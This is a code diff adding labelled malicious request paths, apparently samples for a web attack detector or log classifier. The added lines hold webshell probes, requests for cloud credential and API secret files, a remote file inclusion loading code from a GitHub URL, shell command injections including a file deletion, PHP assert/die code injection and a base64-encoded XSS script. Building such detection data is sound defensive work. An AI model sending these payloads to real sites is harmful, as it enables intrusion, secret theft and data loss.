@@ -1639,6 +1639,22 @@ for cat, path in [("sqli", "/item.php?id=0x27"), ("sqli", "/item.php?id=1%23x%0a
                   ("crlf", "/item.php?q=5%3fSet-Cookie:crlfinjection=crlfinjection")]:
     add(cat, path)
 
+# What real sites' logs hold from webshell and secret hunters and from the
+# scanners that knock with code run markers.
+for cat, path in [("webshell", "/wp-good.php"), ("webshell", "/blog/wp-conflg.php"), ("webshell", "/randkeyword.PhP7"),
+                  ("webshell", "/.alf.php"), ("webshell", "/11index.php"), ("webshell", "/adminfuns.php"),
+                  ("webshell", "/wp_wrong_datlib.php"), ("webshell", "/assets/images/accesson.php"),
+                  ("webshell", "/wp-content/themes/pridmag/db.php?u"), ("webshell", "/chosen.php?p="),
+                  ("sensitive-file", "/aws-credentials.json"), ("sensitive-file", "/sendgrid_secret.txt"),
+                  ("lfi-rfi", "/wpindex.php?idb=https://raw.githubusercontent.com/x/x/main/ExV1"),
+                  ("cmdi", "/?a=echo%20-n%20HelloNginx%7Cmd5sum"), ("cmdi", "/sync.php?path=|rm+x.txt|cat"),
+                  ("ssi-template", "/search?q=dfb{{{this}}}xca"),
+                  ("xss", "/search?q=data%3a%3bbase64%2cJyI%2bPHNjcmlwdD5uZXRzcGFya2VyKDB4MDgzMjg1KTwvc2NyaXB0Pg%3d%3d")]:
+    add(cat, path)
+# The same for code run by PHP ("die(md5(...))"), named in the code injection class.
+for path in ["/App/?content=die(md5(HelloThinkPHP))", "/media/media.php?1=assert&2=die%28pi%28%29%2A42%29%3B"]:
+    add("cmdi", path)
+
 # dedupe, keep order
 seen = set()
 lines = []
